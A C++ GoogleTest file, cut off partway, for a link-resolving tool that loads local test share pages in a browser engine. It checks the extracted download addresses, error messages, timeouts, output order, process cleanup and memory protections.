// tessvarn-links resolve, the real executable with the real engine, against share pages served
// on 127.0.0.1 by the test: each site rule, every way a page can fail, deadlines, order under
// several jobs, streaming from an endless input, and that every process of the engine (and a
// private X server) is gone soon after the run, however it ended, with nothing left in its
// folders. The test is the sub-reaper of what the tool starts, so a process that outlives the
// tool is found here.
#include <glib.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <pthread.h>
#include <sched.h>
#include <sys/ioctl.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <mutex>
#include <nlohmann/json.hpp>
#include <optional>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <tuple>
#include <vector>

#include "aria2_daemon.h"
#include "engine/protocol/protocol.h"
#include "failing_sandbox.h"
#include "hostile_aria2.h"
#include "processes.h"
#include "resolve/batch_limits.h"
#include "run_tool.h"
#include "sanitizer.h"
#include "sealed_pages.h"
#include "sound_daemon.h"
#include "test_server.h"
#include "test_x_server.h"

namespace {

using namespace std::chrono_literals;
using testing_support::Aria2Daemon;
using testing_support::Aria2Options;
using testing_support::ChildSetup;
using testing_support::Fd;
using testing_support::FinishedDownloads;
using testing_support::Folder;
using testing_support::FreePort;
using testing_support::HostileAria2;
using testing_support::HostileCall;
using testing_support::IsGid;
using testing_support::kAria2;
using testing_support::OpenFile;
using testing_support::Pipe;
using testing_support::StartChild;
using testing_support::TempFile;
using testing_support::ToolRun;
using testing_support::WaitForChild;

const std::string kTool = TESSVARN_LINKS_PATH;
// How long a line of a page that resolves may take to come: an engine's start and a page on
// a machine as busy as the whole suite makes it (two processors under AddressSanitizer beside
// other tests' engines); only a hang goes past it.
constexpr auto kLineComes = 60s;

// A share page whose links are `links` (HTML), in UTF-8.
std::string SharePage(const std::string& links) {
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>share</title></head><body>"
           "<p>a file</p><a href=\"/other\">其他</a>" +
           links + "</body></html>";
}

// Processes that this test adopted (the tool's descendants once the tool has gone) and that
// still run; zombies among them are reaped.
std::set<pid_t> AdoptedAlive(const std::set<pid_t>& own) {
    while (waitpid(-1, nullptr, WNOHANG) > 0) {
    }
    std::set<pid_t> alive;
    for (pid_t pid : tessvarn_test::ProcessTree(getpid()))
        if (pid != getpid() && !own.contains(pid)) alive.insert(pid);
    return alive;
}

// Every path below `root`, relative to it; nothing when it is no folder.
std::set<std::string> Listing(const std::filesystem::path& root) {
    std::set<std::string> paths;
    std::error_code error;
    for (auto it = std::filesystem::recursive_directory_iterator(
             root, std::filesystem::directory_options::skip_permission_denied, error);
         !error && it != std::filesystem::recursive_directory_iterator(); it.increment(error))
        paths.insert(it->path().lexically_relative(root).string());
    return paths;
}

// The temporary folder the runs are given (TMPDIR), where their engines keep their folders:
// one of the test's own, so that other tests' runs at the same time are not seen.
std::filesystem::path& RunsTemporaryFolder() {
    static std::filesystem::path folder =
        std::filesystem::temp_directory_path() / ("tessvarn-rt-" + std::to_string(getpid()));
    return folder;
}

// The engine folders that runs of the tool keep in the temporary folder, by name.
std::set<std::string> EngineFolders() {
    std::set<std::string> names;
    std::error_code ignored;
    for (const auto& entry : std::filesystem::directory_iterator(RunsTemporaryFolder(), ignored))
        names.insert(entry.path().filename().string());
    return names;
}

// The engine folder of the run whose process is `pid` (its engine process's, below it), or "".
std::filesystem::path EngineFolderOf(pid_t pid) {
    for (pid_t owner : tessvarn_test::ProcessTree(pid))
        for (const std::string& name : EngineFolders())
            if (name.starts_with("tessvarn-engine-" + std::to_string(owner) + "-"))
                return RunsTemporaryFolder() / name;
    return {};
}

std::string CommandName(pid_t pid) {
    std::ifstream comm("/proc/" + std::to_string(pid) + "/comm");
    std::string name;
    std::getline(comm, name);
    return name;
}

// The first process named `name` in `root`'s tree, or 0.
pid_t FindInTree(pid_t root, const std::string& name) {
    for (pid_t pid : tessvarn_test::ProcessTree(root))
        if (CommandName(pid) == name) return pid;
    return 0;
}

// The display (":N") that the X server `pid` serves, from its command line.
std::string DisplayOf(pid_t xserver) {
    std::ifstream cmdline("/proc/" + std::to_string(xserver) + "/cmdline");
    std::string argument;
    std::getline(cmdline, argument, '\0');
    std::getline(cmdline, argument, '\0');
    return argument;
}

// The process listening on the socket file of `display` (":N"), or 0.
pid_t ListenerOf(const std::string& display) {
    const pid_t pid = tessvarn_test::x_server_detail::Listener(std::stoi(display.substr(1)), false);
    return pid > 0 ? pid : 0;
}

// Starts `argv` with descriptor 3 the write end of a pipe, and reads one line from it (an X
// server's display number, a bus's address); "" when none comes.
std::string StartAndReadLine(const std::vector<std::string>& argv, pid_t& pid) {
    auto [readEnd, writeEnd] = Pipe();
    pid = fork();
    if (pid == 0) {
        const int devnull = open("/dev/null", O_RDWR);
        dup2(devnull, 0);
        dup2(devnull, 1);
        dup2(devnull, 2);
        dup2(writeEnd.Get(), 3);
        std::vector<char*> args;
        for (const std::string& arg : argv) args.push_back(const_cast<char*>(arg.c_str()));
        args.push_back(nullptr);
        execvp(args[0], args.data());
        _exit(127);
    }
    writeEnd.Close();
    std::string line;
    char c;
    while (read(readEnd.Get(), &c, 1) == 1 && c != '\n') line += c;
    return line;
}

void EndProcess(pid_t& pid) {
    if (pid <= 0) return;
    kill(pid, SIGTERM);
    waitpid(pid, nullptr, 0);
    pid = 0;
}

// The programs beside a stand-in engine, a shell script that runs `script` with its socket on
// descriptor 3 (and no standard error); the tessvarn-links to run there.
std::filesystem::path BesideAStandInEngine(const Folder& folder, const std::string& script) {
    const std::filesystem::path programs = std::filesystem::path(kTool).parent_path();
    for (const char* program : {"tessvarn-links", "tessvarn-resolve"})
        std::filesystem::copy_file(programs / program, folder.Path() / program);
    const std::filesystem::path engine = folder.Path() / "tessvarn-engine";
    std::ofstream(engine) << "#!/bin/sh\nexec 2>/dev/null\n" << script;
    std::filesystem::permissions(engine, std::filesystem::perms::owner_all);
    return folder.Path() / "tessvarn-links";
}

// The script's line that says the stand-in engine is ready, in protocol `version`.
std::string ReadyHello(std::uint64_t version = engine::protocol::kVersion) {
    return "printf '{\"ev\":\"hello\",\"version\":" + std::to_string(version) +
           ",\"problem\":\"\",\"kind\":\"\"}\\n' >&3\n";
}

// The share site, an X server and a session bus for the runs that have them, and a home of
// their own.
class ResolveTest : public testing::Test {
  protected:
    static void SetUpTestSuite() {
        prctl(PR_SET_CHILD_SUBREAPER, 1);
        s_home = std::filesystem::temp_directory_path() /
                 ("tessvarn-resolve-test-" + std::to_string(getpid()));
        std::filesystem::create_directories(s_home / "runtime");
        chmod((s_home / "runtime").c_str(), 0700);
        std::filesystem::create_directories(RunsTemporaryFolder());
        // A display for the runs that have one: an X server of the test's own, at a number
        // no other test's server can take.
        const tessvarn_test::TestXServer xserver = tessvarn_test::StartTestXServer();
        s_xvfb = xserver.pid;
        s_display = xserver.name;
        // A session bus for the runs that have one, as on a desktop.
        std::filesystem::create_directories(s_home / "bus");
        s_busAddress = StartAndReadLine(
            {"dbus-daemon", "--session", "--nofork", "--nopidfile", "--nosyslog",
             "--address=unix:dir=" + (s_home / "bus").string(), "--print-address=3"},
            s_bus);
    }
    static void TearDownTestSuite() {
        EndProcess(s_xvfb);
        EndProcess(s_bus);
        std::filesystem::remove_all(s_home);
        std::filesystem::remove_all(RunsTemporaryFolder());
    }

    void SetUp() override {
        ASSERT_NE(s_display, "") << "the test's X server did not start";
        m_server.Page("/baidu/s/1", SharePage("<a href=\"/f/first.zip\">下载</a>"
                                              "<a href=\"/f/last.zip\">下载</a>"));
        m_server.Page("/share/http://115.com/s",
                      SharePage("<a href=\"/f/115.zip\">普通下载</a><a href=\"/f/x\">下载</a>"));
        m_server.Page("/1000eb/s", SharePage("<a href=\"/f/1000eb.zip\">江苏电信下载</a>"));
        m_server.Page("/good/s", SharePage("<a href=\"/f/good.zip\">江苏电信下载</a>"));
        m_server.Page("/kuai/s", SharePage("<a href=\"http://dl.example/kuai.zip\">get</a>"));
        m_server.Page("/plain/s", SharePage("<a href=\"/f/x\">下载</a>"));
        m_server.Page("/baidu/nolink", SharePage("<a href=\"/f/x\"> 下载</a>"));
        m_server.Page("/baidu/stuck",
                      SharePage("<a href=\"/f/stuck\">下载</a><script>for (;;) {}</script>"));
        m_server.SlowPage("/baidu/late", SharePage("<a href=\"/f/late\">下载</a>"), 20s);
        for (int i = 0; i < 6; ++i) {
            m_server.SlowPage("/baidu/order/" + std::to_string(i),
                              SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"),
                              std::chrono::milliseconds((5 - i) * 300));
        }
        m_own = {s_xvfb, s_bus};
    }

    std::string Url(const std::string& path) const { return m_server.Url(path); }

    // The environment of a run: a home of its own, with the test's display or none, and the
    // test's session bus or none.
    std::vector<std::string> Environment(bool display = true, bool bus = false) const {
        std::vector<std::string> env = {"PATH=" + std::string(std::getenv("PATH")),
                                        "HOME=" + s_home.string(),
                                        "XDG_RUNTIME_DIR=" + (s_home / "runtime").string(),
                                        "LANG=C.UTF-8", "TMPDIR=" + RunsTemporaryFolder().string()};
        if (display) env.push_back("DISPLAY=" + s_display);
        if (bus) env.push_back("DBUS_SESSION_BUS_ADDRESS=" + s_busAddress);
        return env;
    }

    ToolRun Run(const std::vector<std::string>& args, const std::string& input = {},
                bool display = true, bool bus = false) {
        std::vector<std::string> all = {"resolve"};
        all.insert(all.end(), args.begin(), args.end());
        return testing_support::RunTool(kTool, all, input, false, {}, Environment(display, bus));
    }

    // What the folders a run may write to hold: its home, its runtime folder and the engine
    // folders in the temporary folder.
    struct Folders {
        std::set<std::string> home, runtime, engine;
        bool operator==(const Folders&) const = default;
    };
    static Folders Look() {
        return {Listing(s_home), Listing(s_home / "runtime"), EngineFolders()};
    }
    static void ExpectUnchanged(const Folders& before) {
        const Folders after = Look();
        for (const auto& [name, was, is] :
             {std::tuple{"home", &before.home, &after.home},
              std::tuple{"runtime", &before.runtime, &after.runtime},
              std::tuple{"temporary folder", &before.engine, &after.engine}}) {
            for (const std::string& path : *is)
                EXPECT_TRUE(was->contains(path)) << "new in the " << name << ": " << path;
        }
    }

    // A selection of the test's display as another X client reads it (its text, or the
    // reader's complaint that there is none). An owner that never answers is a failure of
    // its own, not a hung test, and names that owner as the display has it while the read
    // still waits.
    static std::string Selection(const std::string& which) {
        const std::vector<std::string> env = {"PATH=" + std::string(std::getenv("PATH")),
                                              "DISPLAY=" + s_display};
        TempFile out;
        const Fd null = OpenFile("/dev/null", O_RDONLY);
        const Fd outFd = OpenFile(out.Path(), O_WRONLY | O_TRUNC);
        const pid_t reader = StartChild(
            "/usr/bin/xclip", {"-o", "-selection", which},
            ChildSetup{.in = null.Get(), .out = outFd.Get(), .err = outFd.Get(), .env = env});
        int status = 0;
        pid_t ended = 0;
        for (int i = 0; i < 500 && !(ended = waitpid(reader, &status, WNOHANG)); ++i)
            std::this_thread::sleep_for(10ms);
        if (!ended) {
            const std::string selection = which == "clipboard" ? "CLIPBOARD" : "PRIMARY";
            const ToolRun owner =
                testing_support::RunTool(SELECTION_OWNER_PATH, {selection}, {}, true, {}, env);
            kill(reader, SIGKILL);
            waitpid(reader, nullptr, 0);
            ADD_FAILURE() << "the " << which << " selection of " << s_display
                          << " got no answer within 5 s; its owner: " << owner.out;
            return "no answer";
        }
        return std::to_string(WIFEXITED(status) ? WEXITSTATUS(status) : -1) + ": " + out.Read();
    }

    // Eight share pages that each answer after 400 ms, so that the jobs' pages load at once:
    // the input that lists them, and the output that resolves every one.
    std::pair<std::string, std::string> SlowPages() {
        std::string input, expected;
        for (int i = 0; i < 8; ++i) {
            const std::string n = std::to_string(i);
            m_server.SlowPage("/baidu/slow/" + n,
                              SharePage("<a href=\"/f/slow" + n + "\">下载</a>"), 400ms);
            input += Url("/baidu/slow/" + n) + "\n";
            expected += Url("/f/slow" + n) + "\n";
        }
        return {input, expected};
    }

    // What a run's process tree held while it ran: each page process seen, and the most
    // network processes seen at once.
    struct Watched {
        ToolRun run;
        std::set<pid_t> pageProcesses;
        std::size_t mostNetworkProcesses = 0;
    };
    Watched RunWatchingProcesses(const std::vector<std::string>& args, const std::string& input) {
        Watched watched;
        std::atomic<bool> done{false};
        std::thread watching([&] {
            while (!done) {
                std::size_t network = 0;
                for (pid_t pid : tessvarn_test::ProcessTree(getpid())) {
                    const std::string name = CommandName(pid);
                    if (name == "WebKitWebProces") watched.pageProcesses.insert(pid);
                    if (name == "WebKitNetworkPr") ++network;
                }
                watched.mostNetworkProcesses = std::max(watched.mostNetworkProcesses, network);
                std::this_thread::sleep_for(20ms);
            }
        });
        watched.run = Run(args, input);
        done = true;
        watching.join();
        return watched;
    }

    // Resolves a page beside a stand-in engine that says it is ready and then runs `script`,
    // which makes it a broken one: it is ended at once, and the page, taken again by a fresh one
    // that does the same, fails saying `why` it ended.
    void ExpectTheEngineTakenForBroken(const std::string& name, const std::string& script,
                                       const std::string& why) {
        const Folder folder(name);
        const std::filesystem::path tool = BesideAStandInEngine(folder, ReadyHello() + script);
        const ToolRun run =
            testing_support::RunTool(tool.string(), {"resolve", "--jobs", "1", Url("/baidu/s/1")},
                                     {}, false, {}, Environment());
        EXPECT_EQ(run.out, "\n");
        EXPECT_EQ(run.err,
                  "tessvarn-links: argument 1: the page did not load: the browser "
                  "engine ended: " +
                      why + "\n");
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(m_server.Hits("/baidu/s/1"), 0);
        ExpectNothingLeft();
    }

    // Waits up to a second for every process the tool left behind to end.
    // The engine's processes end with it (its sandboxes die with their parent), which on a
    // crowded machine may take seconds.
    static constexpr auto kLeftoversGoWithin = 10s;
    void ExpectNothingLeft() {
        std::set<pid_t> left;
        const auto until = std::chrono::steady_clock::now() + kLeftoversGoWithin;
        for (;;) {
            left = AdoptedAlive(m_own);
            if (left.empty()) return;
            if (std::chrono::steady_clock::now() >= until) break;
            std::this_thread::sleep_for(50ms);
        }
        std::string names;
        for (pid_t pid : left) {
            std::ifstream comm("/proc/" + std::to_string(pid) + "/comm");
            std::string name;
            std::getline(comm, name);
            names += std::to_string(pid) + " " + name + "; ";
        }
        ADD_FAILURE() << "still running " << kLeftoversGoWithin.count()
                      << " s after the run: " << names;
        for (pid_t pid : left) kill(pid, SIGKILL);
    }

    // Serves at `path` an HTML page whose `links` hold "@" once: there, `count` bytes of
    // `filler`, made as they are sent, so that the test never holds them.
    void StreamedPage(const std::string& path, const std::string& links, char filler,
                      std::size_t count) {
        const std::string page = SharePage(links);
        const std::size_t at = page.find('@');
        const std::string before = page.substr(0, at), after = page.substr(at + 1);
        m_server.Handle(path, [=](const httplib::Request&, httplib::Response& res) {
            res.set_chunked_content_provider(
                "text/html; charset=utf-8", [=](std::size_t offset, httplib::DataSink& sink) {
                    const std::string block(std::size_t{1} << 20, filler);
                    if (offset < before.size()) return sink.write(before.data(), before.size());
                    const std::size_t sent = offset - before.size();
                    if (sent < count)
                        return sink.write(block.data(), std::min(block.size(), count - sent));
                    if (!sink.write(after.data(), after.size())) return false;
                    sink.done();
                    return true;
                });
        });
    }

    tessvarn_test::TestServer m_server;
    std::set<pid_t> m_own;
    static inline std::filesystem::path s_home;
    static inline pid_t s_xvfb = 0;
    static inline std::string s_display;
    static inline pid_t s_bus = 0;
    static inline std::string s_busAddress;
};

// Each rule takes its own link; what no rule, link or load gives is an empty line and a
// message naming its line; a blank line gives an empty line and no message, and the exit
// status tells.
TEST_F(ResolveTest, EachLineGivesItsAddressOrAnEmptyLineAndAMessage) {
    std::string gone;
    {
        tessvarn_test::TestServer server;
        gone = server.Url("/baidu/gone");
    }
    const struct {
        std::string page, out, err;
    } lines[] = {
        {Url("/baidu/s/1"), Url("/f/last.zip"), ""},
        {Url("/share/http://115.com/s"), Url("/f/115.zip"), ""},
        {Url("/1000eb/s"), Url("/f/1000eb.zip"), ""},
        {Url("/good/s"), Url("/f/good.zip"), ""},
        {"", "", ""},  // skipped: an empty line, no message
        {Url("/kuai/s"), "http://dl.example/kuai.zip", ""},
        {"  " + Url("/baidu/s/1") + " \r", Url("/f/last.zip"), ""},
        {Url("/plain/s"), "", "no share-site rule for this address"},
        {Url("/baidu/nolink"), "", "no link 下载 on the page"},
        {Url("/kuai/nolink-dl-free"), "", "no link whose target contains dl on the page"},
        {gone, "", "the page did not load: Could not connect to 127.0.0.1: Connection refused"},
        {"ftp://127.0.0.1/baidu", "", "not an http or https address"},
        {"baidu", "", "not an http or https address"},
    };
    m_server.Page("/kuai/nolink-dl-free", SharePage("<a href=\"/f/x\">dl</a>"));
    std::string input, out, err;
    std::size_t number = 0;
    for (const auto& line : lines) {
        input += line.page + "\n";
        ++number;
        out += line.out + "\n";
        if (!line.err.empty())
            err += "tessvarn-links: line " + std::to_string(number) + ": " + line.err + "\n";
    }
    const ToolRun run = Run({"--jobs", "3"}, input);
    EXPECT_EQ(run.out, out);
    EXPECT_EQ(run.err, err);
    EXPECT_EQ(run.status, 1);
    ExpectNothingLeft();

    // Arguments instead of lines; all resolved, status 0.
    const ToolRun args = Run({Url("/good/s"), Url("/baidu/s/1")});
    EXPECT_EQ(args.out, Url("/f/good.zip") + "\n" + Url("/f/last.zip") + "\n");
    EXPECT_EQ(args.err, "");
    EXPECT_EQ(args.status, 0);
}

// --json names each outcome.
TEST_F(ResolveTest, JsonGivesEachStatus) {
    std::string gone;
    {
        tessvarn_test::TestServer server;
        gone = server.Url("/baidu/gone");
    }
    const std::vector<std::string> pages = {
        Url("/baidu/s/1"), Url("/plain/s"), Url("/baidu/nolink"), Url("/baidu/late"), gone,
        "mailto:x"};
    std::string input;
    for (const std::string& page : pages) input += page + "\n";
    const ToolRun run = Run({"--json", "--timeout", "5"}, input);
    EXPECT_EQ(run.status, 1);
    std::vector<nlohmann::json> objects;
    std::istringstream lines(run.out);
    for (std::string line; std::getline(lines, line);)
        objects.push_back(nlohmann::json::parse(line));
    ASSERT_EQ(objects.size(), pages.size()) << run.out;
    for (std::size_t i = 0; i < pages.size(); ++i) EXPECT_EQ(objects[i]["page"], pages[i]);
    EXPECT_TRUE(objects[0].value("user_agent", "").starts_with("Mozilla/5.0 ")) << objects[0];
    objects[0].erase("user_agent");
    EXPECT_EQ(objects[0], (nlohmann::json{{"page", pages[0]},
                                          {"status", "resolved"},
                                          {"address", Url("/f/last.zip")},
                                          {"referer", pages[0]},
                                          {"cookie", ""}}));
    EXPECT_EQ(objects[1]["status"], "no-rule");
    EXPECT_EQ(objects[2]["status"], "no-link");
    EXPECT_EQ(objects[3]["status"], "timed-out");
    EXPECT_EQ(objects[4]["status"], "load-failed");
    EXPECT_EQ(objects[4]["error"], "Could not connect to 127.0.0.1: Connection refused");
    EXPECT_EQ(objects[5]["status"], "load-failed");
    EXPECT_EQ(objects[5]["error"], "not an http or https address");
    for (const nlohmann::json& object : objects) {
        EXPECT_EQ(object.contains("address"), object["status"] == "resolved") << object;
        EXPECT_EQ(object.contains("error"), object["status"] == "load-failed") << object;
        EXPECT_EQ(object.contains("referer"), object["status"] == "resolved") << object;
    }
    EXPECT_NE(run.err.find("line 4: timed out after 5 s\n"), std::string::npos) << run.err;
}

// A page that never completes (an endless script) and one that never arrives in time hold
// their own lines only: the others resolve, in order, while they wait out their deadline.
TEST_F(ResolveTest, StuckAndLatePagesHoldOnlyTheirOwnLines) {
    const std::string input = Url("/baidu/s/1") + "\n" + Url("/baidu/stuck") + "\n" +
                              Url("/good/s") + "\n" + Url("/baidu/late") + "\n" + Url("/1000eb/s") +
                              "\n" + Url("/kuai/s") + "\n";
    const auto start = std::chrono::steady_clock::now();
    const ToolRun run = Run({"--timeout", "10", "--jobs", "3"}, input);
    const auto took = std::chrono::steady_clock::now() - start;
    EXPECT_EQ(run.out, Url("/f/last.zip") + "\n\n" + Url("/f/good.zip") + "\n\n" +
                           Url("/f/1000eb.zip") + "\nhttp://dl.example/kuai.zip\n");
    EXPECT_EQ(run.err,
              "tessvarn-links: line 2: timed out after 10 s\n"
              "tessvarn-links: line 4: timed out after 10 s\n");
    EXPECT_EQ(run.status, 1);
    // Both deadlines run side by side, not one after the other (which would take 20 s and
    // more), however busy the machine.
    EXPECT_LT(took, 18s);
    ExpectNothingLeft();
}

// Pages that finish in the reverse of their order still come out in input order, whatever
// the number of jobs.
TEST_F(ResolveTest, OutputKeepsTheInputOrderWhateverFinishesFirst) {
    std::string input, expected;
    for (int i = 0; i < 6; ++i) {
        input += Url("/baidu/order/" + std::to_string(i)) + "\n";
        expected += Url("/f/" + std::to_string(i)) + "\n";
    }
    for (const char* jobs : {"1", "3", "6"}) {
        SCOPED_TRACE(jobs);
        const ToolRun run = Run({"--jobs", jobs}, input);
        EXPECT_EQ(run.out, expected);
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.status, 0);
    }
}

// A reader of the tool's output and a writer of its input, through pipes. With `errorsPiped`
// its standard error goes to a pipe too, which nothing reads.
class Piped {
  public:
    Piped(const std::vector<std::string>& args, const std::vector<std::string>& env,
          bool errorsPiped = false) {
        auto [inRead, inWrite] = Pipe();
        auto [outRead, outWrite] = Pipe();
        auto [errRead, errWrite] = Pipe();
        m_in = std::move(inWrite);
        m_out = std::move(outRead);
        if (errorsPiped) m_errPipe = std::move(errRead);
        std::vector<std::string> all = {"resolve"};
        all.insert(all.end(), args.begin(), args.end());
        m_pid = StartChild(kTool, all,
                           ChildSetup{.in = inRead.Get(),
                                      .out = outWrite.Get(),
                                      .err = errorsPiped ? errWrite.Get() : m_err.Get(),
                                      .env = env});
    }
    ~Piped() {
        if (m_pid > 0) {
            kill(m_pid, SIGKILL);
            WaitForChild(m_pid);
        }
    }

    void Write(const std::string& text) {
        ASSERT_EQ(write(m_in.Get(), text.data(), text.size()), static_cast<ssize_t>(text.size()));
    }
    // Writes what of `text` the input pipe takes at once, without waiting for room: how many
    // bytes that was.
    std::size_t Offer(std::string_view text) {
        fcntl(m_in.Get(), F_SETFL, fcntl(m_in.Get(), F_GETFL) | O_NONBLOCK);
        const ssize_t taken = write(m_in.Get(), text.data(), text.size());
        fcntl(m_in.Get(), F_SETFL, fcntl(m_in.Get(), F_GETFL) & ~O_NONBLOCK);
        return taken > 0 ? static_cast<std::size_t>(taken) : 0;
    }
    void CloseInput() { m_in.Close(); }
    void CloseOutput() { m_out.Close(); }
    // The next line of output, or "<none>" if none came within `wait`.
    std::string ReadLine(std::chrono::milliseconds wait) {
        const auto until = std::chrono::steady_clock::now() + wait;
        for (;;) {
            if (const std::size_t end = m_buffer.find('\n'); end != std::string::npos) {
                std::string line = m_buffer.substr(0, end);
                m_buffer.erase(0, end + 1);
                return line;
            }
            const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(
                until - std::chrono::steady_clock::now());
            pollfd fd = {m_out.Get(), POLLIN, 0};
            if (left.count() <= 0 || poll(&fd, 1, static_cast<int>(left.count())) <= 0)
                return "<none>";
            char chunk[4096];
            const ssize_t got = read(m_out.Get(), chunk, sizeof chunk);
            if (got <= 0) return "<none>";
            m_buffer.append(chunk, static_cast<std::size_t>(got));
        }
    }
    // The exit status, if the tool ended within `wait`; -2 if not.
    int ExitWithin(std::chrono::milliseconds wait) {
        const auto until = std::chrono::steady_clock::now() + wait;
        while (std::chrono::steady_clock::now() < until) {
            int status = 0;
            if (waitpid(m_pid, &status, WNOHANG) == m_pid) {
                m_pid = 0;
                if (WIFEXITED(status)) return WEXITSTATUS(status);
                return -1;
            }
            std::this_thread::sleep_for(10ms);
        }
        return -2;
    }
    pid_t Pid() const { return m_pid; }
    std::string Errors() const { return m_errFile.Read(); }
    // Whether the pipe of the tool's standard output (or of its standard error) is full: the
    // tool's next write there waits until it is read.
    bool Full(bool errors = false) const {
        const int fd = errors ? m_errPipe.Get() : m_out.Get();
        int queued = 0;
        return ioctl(fd, FIONREAD, &queued) == 0 && queued + 4096 > fcntl(fd, F_GETPIPE_SZ);
    }

  private:
    TempFile m_errFile;
    Fd m_err = OpenFile(m_errFile.Path(), O_WRONLY | O_TRUNC);
    Fd m_in, m_out, m_errPipe;
    std::string m_buffer;
    pid_t m_pid = 0;
};

// tail -f: each result comes while the input is still open, as soon as its line has been
// resolved.
TEST_F(ResolveTest, ResultsComeWhileTheInputGoesOn) {
    Piped tool({}, Environment());
    for (const char* path : {"/baidu/s/1", "/good/s", "/kuai/s"}) {
        SCOPED_TRACE(path);
        tool.Write(Url(path) + "\n");
        const std::string line = tool.ReadLine(kLineComes);
        EXPECT_NE(line, "<none>") << tool.Errors();
        EXPECT_NE(line, "") << tool.Errors();
    }
    tool.Write("\n" + Url("/plain/s") + "\n");
    EXPECT_EQ(tool.ReadLine(kLineComes), "");
    tool.CloseInput();
    EXPECT_EQ(tool.ExitWithin(10s), 1);
    ExpectNothingLeft();
}

// A page process serves 50 pages, then a fresh one takes over, made while the last of them
// loads: across the hand-overs every line still comes in order, each from its own page, and
// each process seen serves its share, so a run of 105 pages at one job sees three. A job opens
// its view when there is a page for it, so a run of fewer pages than jobs starts a process a
// page. The engine now and then starts a second process for a view's first page in place of the
// one started ahead of it (seen in fresh Debian 12 systems), so each view may show two.
TEST_F(ResolveTest, AFreshPageProcessTakesOverEveryFiftyPagesWithEveryLineInOrder) {
    const struct {
        int pages;
        const char* jobs;
        std::size_t views;
    } cases[] = {{105, "1", 3}, {1, "4", 1}};
    for (const auto& c : cases) {
        SCOPED_TRACE(std::to_string(c.pages) + " pages, --jobs " + c.jobs);
        std::string input, expected;
        for (int i = 0; i < c.pages; ++i) {
            m_server.Page("/baidu/many/" + std::to_string(i),
                          SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"));
            input += Url("/baidu/many/" + std::to_string(i)) + "\n";
            expected += Url("/f/" + std::to_string(i)) + "\n";
        }
        const auto [run, pageProcesses, network] = RunWatchingProcesses({"--jobs", c.jobs}, input);
        EXPECT_EQ(run.status, 0) << run.err;
        EXPECT_EQ(run.out, expected) << run.err;
        EXPECT_GE(pageProcesses.size(), c.views);
        EXPECT_LE(pageProcesses.size(), 2 * c.views);
        ExpectNothingLeft();
    }
}

// Views loading at once keep website data of their own, yet share one network process: a
// process each would cost the run its memory several times over.
TEST_F(ResolveTest, ViewsLoadingAtOnceShareOneNetworkProcess) {
    const auto [input, expected] = SlowPages();
    const Watched watched = RunWatchingProcesses({"--jobs", "4"}, input);
    EXPECT_EQ(watched.run.status, 0) << watched.run.err;
    EXPECT_EQ(watched.run.out, expected) << watched.run.err;
    EXPECT_GE(watched.pageProcesses.size(), 4u);
    EXPECT_EQ(watched.mostNetworkProcesses, 1u);
    ExpectNothingLeft();
}

// A page's scripts run without a just-in-time compiler, however hot their loops: its process
// holds no memory that is writable and executable, nor any executable memory that is not a
// mapped file.
TEST_F(ResolveTest, PageProcessesHoldNoWritableOrAnonymousExecutableMemory) {
    m_server.Page("/baidu/hot", SharePage("<a href=\"/f/hot.zip\">下载</a><script>let s = 0;"
                                          "for (let i = 0; i < 3e6; ++i) s = (s + i * 7) % 1000003;"
                                          "document.title = String(s);</script>"));
    Piped tool({}, Environment());
    tool.Write(Url("/baidu/hot") + "\n");
    ASSERT_EQ(tool.ReadLine(kLineComes), Url("/f/hot.zip")) << tool.Errors();
    std::size_t pageProcesses = 0;
    for (pid_t pid : tessvarn_test::ProcessTree(tool.Pid())) {
        if (CommandName(pid) != "WebKitWebProces") continue;
        ++pageProcesses;
        std::ifstream maps("/proc/" + std::to_string(pid) + "/maps");
        for (std::string line; std::getline(maps, line);) {
            std::istringstream fields(line);
            std::string range, permissions, offset, device, inode, path;
            fields >> range >> permissions >> offset >> device >> inode >> path;
            if (permissions.find('x') == std::string::npos) continue;
            EXPECT_EQ(permissions.find('w'), std::string::npos) << line;
            EXPECT_FALSE(path.empty() || path.starts_with("[anon")) << line;
        }
    }
    EXPECT_GE(pageProcesses, 1u);
    tool.CloseInput();
    EXPECT_EQ(tool.ExitWithin(10s), 0);
}

// Up to the largest --jobs, with twice as many pages as jobs from one server: every job's
// views start their page processes at once, and still each page resolves, in order, as at the
// default four jobs, well within its deadline.
TEST_F(ResolveTest, ManyJobsResolveEveryPage) {
    const struct {
        int jobs, pages;
    } cases[] = {{48, 96}, {64, 128}};
    for (const auto& c : cases) {
        SCOPED_TRACE("--jobs " + std::to_string(c.jobs));
        std::string input, expected;
        for (int i = 0; i < c.pages; ++i) {
            const std::string page = "/baidu/jobs/" + std::to_string(i);
            m_server.Page(page, SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"));
            input += Url(page) + "\n";
            expected += Url("/f/" + std::to_string(i)) + "\n";
        }
        // Every page resolves, however busy the machine: a deadline far beyond any page's.
        const ToolRun run = Run({"--jobs", std::to_string(c.jobs), "--timeout", "300"}, input);
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.out, expected);
        EXPECT_EQ(run.status, 0);
        ExpectNothingLeft();
    }
}

// A list that outgrows one machine, through GNU parallel as the manual gives it: blocks of a
// hundred lines, each resolved by a run of its own (`-S :` is this machine, reached the way
// any host of -S is), the blocks' output kept in input order: still one line per input line,
// failed and blank lines included.
TEST_F(ResolveTest, GnuParallelKeepsOneLinePerInputInOrder) {
    constexpr int kPages = 350;
    std::string input, expected;
    for (int i = 0; i < kPages; ++i) {
        const std::string n = std::to_string(i);
        if (i % 50 == 7) {
            input += Url("/plain/s") + "?" + n + "\n";  // no share-site rule
            expected += "\n";
        } else if (i % 50 == 31) {
            input += "\n";
            expected += "\n";
        } else {
            m_server.Page("/baidu/parallel/" + n, SharePage("<a href=\"/f/p" + n + "\">下载</a>"));
            input += Url("/baidu/parallel/" + n) + "\n";
            expected += Url("/f/p" + n) + "\n";
        }
    }
    const ToolRun run = testing_support::RunTool(
        "/usr/bin/env",
